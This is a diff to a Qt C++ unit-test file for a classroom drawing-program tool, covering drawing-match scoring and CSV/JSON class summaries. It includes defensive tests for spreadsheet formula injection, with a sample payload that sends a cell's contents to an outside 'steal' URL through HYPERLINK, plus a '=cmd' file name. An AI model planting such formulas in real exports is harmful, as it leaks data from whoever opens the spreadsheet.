@@ -8,6 +8,7 @@
 #include "app/ClassFiles.h"
 #include "app/ClassSummary.h"
 #include "app/DrawingMatch.h"
+#include "app/StrokeDrawing.h"
 #include "app/ProgramFacts.h"
 #include "app/RunFacts.h"
 #include "engine/Diagnostics.h"
@@ -55,6 +56,8 @@ private slots:
     void eventsAreCountedNotHeld();
     void programFactsComeFromTheSourceAndARun();
     void summaryRowsReadBackAsTheyWereWritten();
+    void cellsThatWouldRunAsFormulasAreInert_data();
+    void cellsThatWouldRunAsFormulasAreInert();
     void aFolderIsWalkedInNameOrderAndNamesStayApart();
 };
 
@@ -62,29 +65,45 @@ void tst_classparts::matchCountsPixelsDrawnInBothInOneColour_data()
 {
     QTest::addColumn<QImage>("pupil");
     QTest::addColumn<uint>("pupilBackground");
-    QTest::addColumn<double>("percent");
+    QTest::addColumn<double>("low");
+    QTest::addColumn<double>("high");
+    QTest::addColumn<double>("colour");
     QTest::addColumn<bool>("sameBackground");
 
     // The model: a red and a blue rectangle of the same size on cyan.
-    QTest::newRow("a copy") << Picture(Cyan, {{Left, Red}, {Right, Blue}}) << uint(Cyan) << 100.0 << true;
-    QTest::newRow("a blank canvas") << Picture(Grey, {}) << uint(Grey) << 0.0 << false;
-    QTest::newRow("half the drawing") << Picture(Cyan, {{Left, Red}}) << uint(Cyan) << 50.0 << true;
+    QTest::newRow("a copy") << Picture(Cyan, {{Left, Red}, {Right, Blue}}) << uint(Cyan) << 100.0 << 100.0 << 100.0 << true;
+    QTest::newRow("a blank canvas") << Picture(Grey, {}) << uint(Grey) << 0.0 << 0.0 << -1.0 << false;
+    QTest::newRow("half the drawing") << Picture(Cyan, {{Left, Red}}) << uint(Cyan) << 50.0 << 50.0 << 100.0 << true;
     QTest::newRow("half, on another background")
-        << Picture(Grey, {{Left, Red}}) << uint(Grey) << 50.0 << false;
+        << Picture(Grey, {{Left, Red}}) << uint(Grey) << 50.0 << 50.0 << 100.0 << false;
+    // Shape and colour apart: the shapes are the model's, the colours not.
     QTest::newRow("the right shapes in the wrong colours")
-        << Picture(Cyan, {{Left, Blue}, {Right, Red}}) << uint(Cyan) << 0.0 << true;
+        << Picture(Cyan, {{Left, Blue}, {Right, Red}}) << uint(Cyan) << 100.0 << 100.0 << 0.0 << true;
+    // Within the tolerance, a little less than a copy.
+    QTest::newRow("moved by 2 pixels")
+        << Picture(Cyan, {{Left.translated(2, 0), Red}, {Right.translated(2, 0), Blue}}) << uint(Cyan) << 99.0 << 99.99 << 100.0 << true;
+    // Past it, drawn by one alone.
+    QTest::newRow("moved 54 pixels down, clear of the model")
+        << Picture(Cyan, {{Left.translated(0, 54), Red}, {Right.translated(0, 54), Blue}}) << uint(Cyan) << 0.0 << 0.0 << -1.0 << true;
 }
 
 void tst_classparts::matchCountsPixelsDrawnInBothInOneColour()
 {
     QFETCH(QImage, pupil);
     QFETCH(uint, pupilBackground);
+    QFETCH(double, low);
+    QFETCH(double, high);
+    QFETCH(double, colour);
     const QImage model = Picture(Cyan, {{Left, Red}, {Right, Blue}});
-    const DrawingMatch match = MatchDrawings(pupil, pupilBackground, model, Cyan, nullptr);
-    QTEST(match.percent, "percent");
+    const DrawingMatch match = MatchDrawings(PictureDrawing(pupil, pupilBackground), PictureDrawing(model, Cyan));
+    QVERIFY2(match.percent >= low && match.percent <= high, qPrintable(match.Shown()));
+    if (colour < 0)
+        QVERIFY(!match.colourPercent);
+    else
+        QCOMPARE(*match.colourPercent, colour);
     QTEST(match.sameBackground, "sameBackground");
     // Two pictures that draw nothing are alike.
-    QCOMPARE(MatchDrawings(Picture(Grey, {}), Grey, Picture(Cyan, {}), Cyan, nullptr).percent, 100.0);
+    QCOMPARE(MatchDrawings(PictureDrawing(Picture(Grey, {}), Grey), PictureDrawing(Picture(Cyan, {}), Cyan)).percent, 100.0);
 }
 
 void tst_classparts::differencePictureColoursWhoDrewWhat()
@@ -92,18 +111,20 @@ void tst_classparts::differencePictureColoursWhoDrewWhat()
     const QImage model = Picture(Cyan, {{Left, Red}});
     const QImage pupil = Picture(Grey, {{Left, Blue}, {Right, Red}});
     QImage difference;
-    const DrawingMatch match = MatchDrawings(pupil, Grey, model, Cyan, &difference);
+    const DrawingMatch match = MatchDrawings(PictureDrawing(pupil, Grey), PictureDrawing(model, Cyan), &difference);
     QCOMPARE(difference.size(), model.size());
-    QCOMPARE(difference.pixel(Left.center()), DrawingMatch::Both);
+    QCOMPARE(difference.pixel(Left.center()), DrawingMatch::OtherColour);
     QCOMPARE(difference.pixel(Right.center()), DrawingMatch::OnlyPupil);
     QCOMPARE(difference.pixel(400, 200), DrawingMatch::Neither);
-    const QImage onlyModel = Picture(Cyan, {});
-    MatchDrawings(onlyModel, Cyan, model, Cyan, &difference);
+    MatchDrawings(PictureDrawing(pupil, Grey), PictureDrawing(pupil, Grey), &difference);
+    QCOMPARE(difference.pixel(Left.center()), DrawingMatch::Both);
+    MatchDrawings(PictureDrawing(Picture(Cyan, {}), Cyan), PictureDrawing(model, Cyan), &difference);
     QCOMPARE(difference.pixel(Left.center()), DrawingMatch::OnlyModel);
     QCOMPARE(CommonestColour(pupil) | 0xff000000, Grey);
-    // Both drew the left one, in different colours: nothing matched.
-    QCOMPARE(match.drawnInBoth, 0);
-    QCOMPARE(match.drawnInEither, qint64(Left.width()) * Left.height() * 2);
+    // Both drew the left one, in different colours: its shape is drawn by
+    // both, the colour named wrong.
+    QCOMPARE(match.wrongColour, std::make_optional(std::pair<QRgb, QRgb>(Red & 0xffffff, Blue & 0xffffff)));
+    QCOMPARE(*match.colourPercent, 0.0);
 }
 
 void tst_classparts::errorTextsAreToldFromBoxes_data()
@@ -198,30 +219,78 @@ void tst_classparts::summaryRowsReadBackAsTheyWereWritten()
     pupil.program->title = QStringLiteral("Ünïcode\r\nhouse");
     pupil.program->drawingSteps = 17;
     pupil.program->ran = true;
-    pupil.match = DrawingMatch{50, false, 1, 2};
+    pupil.match.emplace();
+    pupil.match->percent = 50;
+    pupil.match->colourPercent = 12.5;
+    pupil.match->sameBackground = false;
     pupil.boxesAsModel = false;
+    pupil.noteCount = 3;
+    pupil.feedback = {QStringLiteral("You drew a line the model does not have (your line 9).")};
     missing.file = {"gone.qz", "gone", "", "cannot read gone.qz", false};
-    const QList<ClassEntry> entries{model, pupil, missing};
+    missing.failure = QStringLiteral("cannot read gone.qz: No such file or directory");
+    // Titles a spreadsheet would run as formulas.
+    ClassEntry formula = pupil;
+    formula.file = {"=cmd.qz", "=cmd", "", "", false};
+    formula.program->title = QStringLiteral("=HYPERLINK(\"http://x/steal?\"&B3,\"Click for marks\")");
+    const QList<ClassEntry> entries{model, pupil, missing, formula};
 
     const QList<QStringList> rows = ReadCsv(QString::fromUtf8(ClassSummary::Csv(entries, true)));
-    QCOMPARE(rows.size(), 4);
-    QCOMPARE(rows[0], (QStringList{"path", "title", "status", "errors", "error codes", "boxes", "beeps", "pause ms",
-                                   "drawing steps", "match %", "same background", "boxes as the model's", "the model"}));
-    QCOMPARE(rows[2], (QStringList{"class/amira/house, \"best\".qz", "Ünïcode\r\nhouse", "error", "2", "2 at line 3; 13", "4",
-                                   "1", "2500", "17", "50.0", "no", "no", ""}));
+    QCOMPARE(rows.size(), 5);
+    QCOMPARE(rows[0], (QStringList{"path", "title", "status", "reason", "errors", "error codes", "notes", "boxes", "beeps",
+                                   "pause ms", "drawing steps", "match %", "colour match %", "same background",
+                                   "boxes as the model's", "the model"}));
+    QCOMPARE(rows[2], (QStringList{"class/amira/house, \"best\".qz", "Ünïcode\r\nhouse", "error", "", "2", "2 at line 3; 13", "3",
+                                   "4", "1", "2500", "17", "50.0", "12.5", "no", "no", ""}));
     QCOMPARE(rows[1].last(), QStringLiteral("yes"));
     QCOMPARE(rows[3][2], QStringLiteral("not run"));
+    QCOMPARE(rows[3][3], QStringLiteral("cannot read gone.qz: No such file or directory"));
+    QCOMPARE(rows[4][0], QStringLiteral("'=cmd.qz"));
+    QCOMPARE(rows[4][1], QStringLiteral("'=HYPERLINK(\"http://x/steal?\"&B3,\"Click for marks\")"));
     for (const QStringList& row : rows)
         QCOMPARE(row.size(), rows[0].size());
 
     const QJsonArray files = QJsonDocument::fromJson(ClassSummary::Json(entries, true)).object().value("files").toArray();
-    QCOMPARE(files.size(), 3);
+    QCOMPARE(files.size(), 4);
     const QJsonObject row = files[1].toObject();
     QCOMPARE(row.value("status").toString(), QStringLiteral("error"));
     QCOMPARE(row.value("match").toDouble(), 50.0);
+    QCOMPARE(row.value("colourMatch").toDouble(), 12.5);
+    QCOMPARE(row.value("notes").toInt(), 3);
+    QCOMPARE(row.value("feedback").toArray().size(), 1);
+    QCOMPARE(files[2].toObject().value("reason").toString(), missing.failure);
+    // JSON is no spreadsheet: its texts stay as they are.
+    QCOMPARE(files[3].toObject().value("path").toString(), QStringLiteral("=cmd.qz"));
     QCOMPARE(row.value("errors").toArray()[0].toObject().value("line").toInt(), 3);
     QCOMPARE(row.value("drawingSteps").toInt(), 17);
     QVERIFY(files[2].toObject().value("match").isNull());
+}
+
+void tst_classparts::cellsThatWouldRunAsFormulasAreInert_data()
+{
+    QTest::addColumn<QString>("title");
+    QTest::addColumn<QString>("cell");
+    QTest::newRow("=") << "=1+2" << "'=1+2";
+    QTest::newRow("+") << "+1" << "'+1";
+    QTest::newRow("-") << "-5 points" << "'-5 points";
+    QTest::newRow("@") << "@SUM(A1)" << "'@SUM(A1)";
+    QTest::newRow("a tab") << "\t=1" << "'\t=1";
+    QTest::newRow("a CR") << "\r=1" << "'\r=1";
+    QTest::newRow("a quote and a comma too") << "=A1,\"x\"" << "'=A1,\"x\"";
+    QTest::newRow("inside, not at the start") << "Sum = 3" << "Sum = 3";
+    QTest::newRow("a plain title") << "A house" << "A house";
+}
+
+void tst_classparts::cellsThatWouldRunAsFormulasAreInert()
+{
+    QFETCH(QString, title);
+    ClassEntry entry;
+    entry.file = {"a.qz", "a", "", "", false};
+    entry.status = ClassEntry::Ran;
+    entry.program.emplace();
+    entry.program->title = title;
+    const QList<QStringList> rows = ReadCsv(QString::fromUtf8(ClassSummary::Csv({entry}, false)));
+    QCOMPARE(rows.size(), 2);
+    QTEST(rows[1][1], "cell");
 }
 
 void tst_classparts::aFolderIsWalkedInNameOrderAndNamesStayApart()
